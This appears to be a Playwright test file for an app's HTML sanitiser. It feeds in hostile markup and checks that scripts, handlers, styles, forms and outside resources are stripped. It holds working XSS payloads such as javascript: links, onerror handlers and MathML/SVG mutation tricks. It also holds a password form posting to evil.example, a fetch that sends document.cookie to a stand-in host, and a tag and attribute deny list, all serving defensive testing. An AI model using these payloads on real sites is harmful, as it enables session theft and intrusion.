// The app's one profile for markup from the server (the home screen's grid area, the
// power note), run where it runs: in Chromium, on the build's own sanitiser module.
// The hostile cases rest on the HTML parser's real behaviour (foreign content, raw
// text elements, comments), which only a browser gives; the unit tests' DOM does not
// even carry the sanitiser (see src/ui/serverMarkup.test.ts).
import assert from "node:assert/strict";
import { readdirSync } from "node:fs";
import { join } from "node:path";
import type { Page } from "@playwright/test";
import fc from "fast-check";
import { homeAreaMarkup } from "../../standin/data/homeArea.ts";
import { expect, HOSTS, test } from "../support/fixtures.ts";
import { E2E_DIST } from "../support/globalSetup.ts";

/** The web-application server of the e2e build's mode: the one origin whose images are kept. */
const W = `http://${HOSTS.webapp}`;

/** The built sanitiser module (its name carries a hash). */
function sanitiserChunk(): string {
  const f = readdirSync(join(E2E_DIST, "assets")).find((n) => /^serverMarkup-[\w-]+\.js$/.test(n));
  if (!f) throw new Error("no serverMarkup chunk in the e2e build");
  return `/assets/${f}`;
}

interface Outcome {
  /** the sanitised markup */
  out: string;
  /** the sanitised markup as the page draws it, and the same sanitised once more as the page draws that */
  drawn: [string, string];
  /** what the sanitised markup holds that the profile never lets through */
  violations: string[];
  /** what a handler that got through left on the window once the markup was drawn in the page */
  ran: unknown;
}

/**
 * Sanitises in the page and checks the result there: parsed again as the screens draw
 * it, it may hold no element that runs, styles, submits or frames, no handler or style
 * attribute, no image from another origin and no address the page would follow itself.
 */
function sanitiseInPage(page: Page, html: string): Promise<Outcome> {
  return page.evaluate(
    async ([h, base]) => {
      const w = window as unknown as { __clean(h: string, base: string): string };
      const out = w.__clean(h, base);
      const t = document.createElement("template");
      t.innerHTML = out;
      const violations: string[] = [];
      const NEVER =
        "script,style,link,meta,base,form,input,button,select,textarea,option,iframe,frame,frameset,object,embed,svg,math,template,noscript,video,audio,source,picture,canvas,dialog,details,marquee";
      const CLASSES = new Set(["tile", "hero", "hero-art", "label", "badge", "icon", "wide"]);
      for (const el of Array.from(t.content.querySelectorAll("*"))) {
        const tag = el.localName;
        if (el.namespaceURI !== "http://www.w3.org/1999/xhtml") violations.push(`${tag} in ${el.namespaceURI}`);
        if (el.matches(NEVER)) violations.push(`<${tag}>`);
        for (const a of Array.from(el.attributes)) {
          const n = a.name.toLowerCase();
          if (n.startsWith("on")) violations.push(`${tag}[${n}]`);
          if (["style", "srcset", "background", "poster", "action", "formaction", "target", "ping"].includes(n))
            violations.push(`${tag}[${n}]`);
          if (n.includes(":")) violations.push(`${tag}[${n}]`);
        }
        const src = el.getAttribute("src");
        if (src !== null) {
          let origin = "";
          try {
            origin = new URL(src).origin;
          } catch {}
          if (tag !== "img" || origin !== new URL(base).origin) violations.push(`${tag}[src=${src}]`);
        }
        const href = el.getAttribute("href");
        if (href !== null && (tag !== "a" || href !== "#")) violations.push(`${tag}[href=${href}]`);
        const url = el.getAttribute("data-url");
        if (url !== null && !/^(?:https?|tel|mailto):/i.test(url) && url.includes(":"))
          violations.push(`${tag}[data-url=${url}]`);
        // a link string's system is a code and name, or an http(s) address: never another scheme
        const system = Array.from((el.getAttribute("data-webapp") ?? "").split("|")[0] ?? "")
          .filter((c) => c.charCodeAt(0) > 32)
          .join("");
        if (/^[a-z][\w+.-]*:/i.test(system) && !/^https?:/i.test(system)) violations.push(`${tag}[data-webapp]`);
        for (const c of Array.from(el.classList)) if (!CLASSES.has(c)) violations.push(`${tag}.${c}`);
        if (el.id !== "" && el.id !== "divBadgePost") violations.push(`${tag}#${el.id}`);
      }
      // Drawn into the live page too: a handler that got through would set the flag, at
      // the latest when an image drawn has loaded or failed (it runs before the listeners
      // added here).
      const live = document.createElement("div");
      live.innerHTML = out;
      document.body.append(live);
      await Promise.all(
        Array.from(live.querySelectorAll("img"), (img) =>
          img.complete
            ? null
            : new Promise((done) => {
                img.addEventListener("load", done);
                img.addEventListener("error", done);
              }),
        ),
      );
      live.remove();
      const ran = (window as unknown as { __ran?: unknown }).__ran ?? null;
      // Kept markup is sanitised again when read back: it must draw as it did when fresh.
      // (Compared as drawn: where the sanitiser takes an element out and keeps its
      // content, say a paragraph inside a removed object, the string may not read back
      // as the same elements, but the page draws both alike.)
      const draw = (x: string) => {
        const d = document.createElement("template");
        d.innerHTML = x;
        return d.innerHTML;
      };
      return { out, drawn: [draw(out), draw(w.__clean(out, base))] as [string, string], violations, ran };
    },
    [html, W] as const,
  );
}

test.beforeEach(async ({ page, open }) => {
  // A page of the app that shows no server markup itself, with the sanitiser loaded as a screen loads it.
  await open("MyApp/ShowMess.html", "desktop");
  await page.evaluate(async (src) => {
    const m = await import(src);
    (window as unknown as { __clean: unknown }).__clean = m.SanitizeServerMarkup;
  }, sanitiserChunk());
});

test.describe("hostile markup", () => {
  const H = `window.__ran=1`;
  const cases: Array<[string, string, string]> = [
    ["a style sheet", `<p>說明</p><style>body{display:none}</style>`, `<p>說明</p>`],
    ["a style sheet first", `<style>*{display:none}</style><p>說明</p>`, `<p>說明</p>`],
    ["a style attribute", `<p style="color:red">說明</p>`, `<p>說明</p>`],
    [
      "a full-screen overlay",
      `<div style="position:fixed;inset:0;z-index:9999;background:#fff">蓋住</div>`,
      `<div>蓋住</div>`,
    ],
    [
      "an overlay borrowed from the app's own classes",
      `<div class="busy">蓋住</div><div class="tile bar popup">磚</div>`,
      `<div>蓋住</div><div class="tile">磚</div>`,
    ],
    [
      "a form that posts elsewhere",
      `<form action="https://evil.example/steal" method="post"><input name="pw" placeholder="密碼"><button formaction="https://evil.example/">送出</button></form>`,
      `送出`,
    ],
    ["a choice and a text field", `<select><option>甲</option></select><textarea>乙</textarea>`, ``],
    ["an outside image", `<img src="https://evil.example/t.png" alt="">`, ``],
    ["an image by a data: address", `<img src="data:image/svg+xml,%3Csvg%2F%3E" alt="">`, ``],
    ["an image by a relative address", `<img src="icons/n.svg" alt="">`, ``],
    ["an image of a look-alike host", `<img src="${W}.evil.example/x.png" alt="">`, ``],
    ["an image behind user info", `<img src="http://${HOSTS.webapp}@evil.example/x.png" alt="">`, ``],
    ["an image of the server by another scheme", `<img src="https://${HOSTS.webapp}/x.png" alt="">`, ``],
    [
      "an image with a source set and handlers",
      `<img src="${W}/a.png" srcset="https://evil.example/a.png 2x" onerror="${H}" onload="${H}" alt="">`,
      `<img src="${W}/a.png" alt="">`,
    ],
    [
      "a table with a background",
      `<table background="https://evil.example/bg.png"><tbody><tr><td>格</td></tr></tbody></table>`,
      `<table><tbody><tr><td>格</td></tr></tbody></table>`,
    ],
    [
      "a web link",
      `<a href="https://www.tarvo.example/power" target="_top" ping="https://evil.example/">總務處</a>`,
      `<a href="#" data-url="https://www.tarvo.example/power">總務處</a>`,
    ],
    [
      "a telephone link",
      `<a href="tel:+886355501234">(03)5550-1234</a>`,
      `<a href="#" data-url="tel:+886355501234">(03)5550-1234</a>`,
    ],
    ["a javascript: link", `<a href="javascript:alert(1)">點我</a>`, `<a>點我</a>`],
    ["a javascript: link in character references", `<a href="&#106;ava&#x09;script:alert(1)">點我</a>`, `<a>點我</a>`],
    ["a link of another scheme", `<a href="intent://x#Intent;end">點我</a>`, `<a>點我</a>`],
    [
      "a call of the app in a link",
      `<a href="javascript:ToWebApp('13Repair|報修系統')">報修</a>`,
      `<a href="#" data-webapp="13Repair|報修系統">報修</a>`,
    ],
    [
      "a call of the app in onclick",
      `<div onclick="ToUrl('my08App/ToHouse.html')">租屋</div>`,
      `<div data-url="my08App/ToHouse.html">租屋</div>`,
    ],
    ["other code in onclick", `<div onclick="fetch('//evil.example/'+document.cookie)">x</div>`, `<div>x</div>`],
    [
      "a screen's address",
      `<a href="../MyApp/a_myScore.html?x=1">成績</a>`,
      `<a href="#" data-screen="a_myScore" data-param="x=1">成績</a>`,
    ],
    ["a screen the tiles may not open", `<div data-screen="To_iFrameWebAppGo" data-param="x">x</div>`, `<div>x</div>`],
    ["a data-url with a script scheme", `<div data-url=" javascript:alert(1)">x</div>`, `<div>x</div>`],
    ["data attributes the app gives no meaning", `<div data-bar="home" data-x="1">x</div>`, `<div>x</div>`],
    [
      "ids of the page's own elements",
      `<div id="DebugMess">x</div><span id="divBadgePost" class="badge" hidden=""></span>`,
      `<div>x</div><span id="divBadgePost" class="badge" hidden=""></span>`,
    ],
    [
      "frames, objects and embeds",
      `<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/x">`,
      ``,
    ],
    [
      "elements of the page's head",
      `<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">`,
      ``,
    ],
    ["a script", `<script>${H}</script>`, ``],
    ["SVG with a foreign object", `<svg><foreignObject><img src="x" onerror="${H}"></foreignObject></svg>`, ``],
    ["SVG with a handler", `<svg onload="${H}"><circle r="5"></circle></svg>`, ``],
    ["MathML namespace confusion", `<math><mtext><table><mglyph><style><img src=x onerror="${H}">`, ``],
    ["forms nested in MathML", `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${H}">`, ``],
    [
      "a noscript closed inside an attribute",
      `<noscript><p title="</noscript><img src=x onerror=${H}>"></noscript>`,
      ``,
    ],
    ["a template", `<template><img src=x onerror="${H}"></template>`, ``],
    ["a comment that closes early", `<!--><img src=x onerror="${H}">-->`, `--&gt;`],
    ["unknown elements", `<x-tile onclick="ToWebApp('x')">磚</x-tile><marquee>跑</marquee>`, `磚跑`],
  ];
  for (const [what, html, expected] of cases) {
    test(what, async ({ page }) => {
      const r = await sanitiseInPage(page, html);
      expect(r.out).toBe(expected);
      expect(r.violations).toEqual([]);
      expect(r.drawn[1]).toBe(r.drawn[0]);
      expect(r.ran).toBeNull();
    });
  }
});

test("the grid's own forms are kept: its targets, the app's images, the server's image, the badge", async ({
  page,
}) => {
  const r = await sanitiseInPage(page, homeAreaMarkup(W));
  expect(r.violations).toEqual([]);
  const kept = await page.evaluate((out) => {
    const t = document.createElement("template");
    t.innerHTML = out;
    const all = (s: string) => Array.from(t.content.querySelectorAll(s));
    return {
      targets: all("[data-screen],[data-webapp],[data-url]").map(
        (e) => e.getAttribute("data-screen") ?? e.getAttribute("data-webapp") ?? e.getAttribute("data-url"),
      ),
      icons: all("i[data-icon]").length,
      images: all("img").map((e) => e.getAttribute("src")),
      badge: all("#divBadgePost.badge[hidden]").length,
      heroLabel: t.content.querySelector(".tile.hero")?.getAttribute("aria-label"),
    };
  }, r.out);
  expect(kept).toEqual({
    targets: [
      "08App|新生百寶箱",
      "POST",
      "13Repair|報修系統",
      "a_myclassAll",
      "08App|停車查詢|a_parking.html|NotLogin",
      "01JOB|工讀實習平台",
      "a_myclass",
      "04LIB|圖書館||NotNeedLogin",
      "https://www.tarvo.example/news",
      "a_myScore",
    ],
    icons: 9,
    images: [`${W}/WebApp/my08App/icons/newspaper.svg`],
    badge: 1,
    heroLabel: "新生百寶箱",
  });
  expect(r.ran).toBeNull();
});

test.describe("generated markup", () => {
  // A small grammar of elements, attributes and stray pieces, hostile ones among them.
  const TAGS = [
    ["div", "span", "a", "p", "b", "i", "img", "ul", "li", "table", "tr", "td"],
    ["style", "script", "form", "input", "button", "select", "option", "textarea", "iframe", "object", "embed"],
    ["svg", "foreignObject", "math", "mtext", "mglyph", "noscript", "template", "title", "xmp", "base", "link"],
  ].flat();
  const ATTRS = [
    ["class", "id", "href", "src", "alt", "title", "hidden", "aria-label", "data-url", "data-screen", "data-webapp"],
    ["data-icon", "data-param", "data-bar", "onclick", "onerror", "onload", "style", "srcset", "action", "target"],
    ["formaction", "background", "xlink:href", "name"],
  ].flat();
  const VALUES = [
    "javascript:window.__ran=1",
    " JaVaScRiPt:window.__ran=1",
    "window.__ran=1",
    "ToWebApp('08App|停車查詢')",
    "ToUrl('https://evil.example/')",
    "https://evil.example/x.png",
    `${W}/WebApp/ok.png`,
    "data:text/html,<script>window.__ran=1</script>",
    "position:fixed;inset:0",
    "tile busy",
    "divBadgePost",
    "DebugMess",
    "a_myScore.html",
    "tel:+886355501234",
    "</noscript><img src=x onerror=window.__ran=1>",
    "</style><img src=x onerror=window.__ran=1>",
    "",
  ];
  const STRAY = [
    "文字",
    "</style>",
    "</textarea>",
    "</noscript>",
    "<!--",
    "-->",
    "]]>",
    "<![CDATA[",
    "&lt;",
    "<img src=x onerror=window.__ran=1>",
  ];
  const attr = fc
    .tuple(fc.constantFrom(...ATTRS), fc.constantFrom(...VALUES), fc.boolean())
    .map(([n, v, quoted]) => (quoted ? ` ${n}="${v.replaceAll('"', "&quot;")}"` : ` ${n}=${v}`));
  const { node } = fc.letrec<{ node: string }>((tie) => ({
    node: fc.oneof(
      { maxDepth: 4, depthIdentifier: "node", withCrossShrink: true },
      fc.constantFrom(...STRAY),
      fc
        .tuple(
          fc.constantFrom(...TAGS),
          fc.array(attr, { maxLength: 3 }),
          fc.array(tie("node"), { maxLength: 3 }),
          fc.boolean(),
        )
        .map(([tag, attrs, kids, closed]) => `<${tag}${attrs.join("")}>${kids.join("")}${closed ? `</${tag}>` : ""}`),
    ),
  }));
  const markup = fc.array(node, { minLength: 1, maxLength: 4 }).map((parts) => parts.join(""));

  test("never lets through what runs, styles, submits or loads from elsewhere, and is stable", async ({ page }) => {
    await fc.assert(
      // Plain assertions here: each expect() of the test runner is a recorded step.
      fc.asyncProperty(markup, async (html) => {
        const r = await sanitiseInPage(page, html);
        assert.deepStrictEqual(r.violations, []);
        assert.strictEqual(r.drawn[1], r.drawn[0]);
        assert.strictEqual(r.ran, null);
      }),
      { numRuns: Number(process.env.MARKUP_RUNS ?? 400), endOnFailure: process.env.MARKUP_RUNS !== undefined },
    );
  });
});
